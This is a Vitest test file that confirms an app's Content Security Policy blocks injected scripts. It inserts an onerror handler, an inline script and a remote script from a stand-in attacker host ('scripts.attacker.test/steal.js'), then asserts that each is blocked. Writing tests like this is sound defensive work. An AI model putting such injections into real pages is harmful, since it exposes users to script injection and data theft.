import { describe, expect, it } from 'vitest';
import { openApp } from './support/app';
import { browserForFile, takePolicyViolations } from './support/browser';

const browser = browserForFile();

describe('the content security policy', () => {
  it('lets no script run that reaches the page from outside the app: inline, in a handler or from another host', async () => {
    const { page, context } = await openApp(browser());
    const policy = await page.evaluate(
      () =>
        document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content') ?? '',
    );
    expect(policy).toContain("script-src 'self' 'wasm-unsafe-eval'");
    // What markup that slipped past a sanitiser, or a compromised host's answer, would put into the page.
    await page.evaluate(() => {
      document.body.insertAdjacentHTML(
        'beforeend',
        `<img src="data:," onerror="window.injected = 'handler'">`,
      );
      const inline = document.createElement('script');
      inline.textContent = "window.injected = 'inline'";
      document.body.append(inline);
      const remote = document.createElement('script');
      remote.src = 'https://scripts.attacker.test/steal.js';
      document.body.append(remote);
    });
    const blocked: string[] = [];
    await expect
      .poll(() => {
        blocked.push(...takePolicyViolations().map((violation) => violation.split(' in ')[0]));
        return blocked.toSorted();
      })
      .toEqual([
        'script-src-attr blocked inline',
        'script-src-elem blocked https://scripts.attacker.test/steal.js',
        'script-src-elem blocked inline',
      ]);
    expect(await page.evaluate(() => (window as unknown as { injected?: string }).injected)).toBeUndefined();
    await context.close();
  });
});
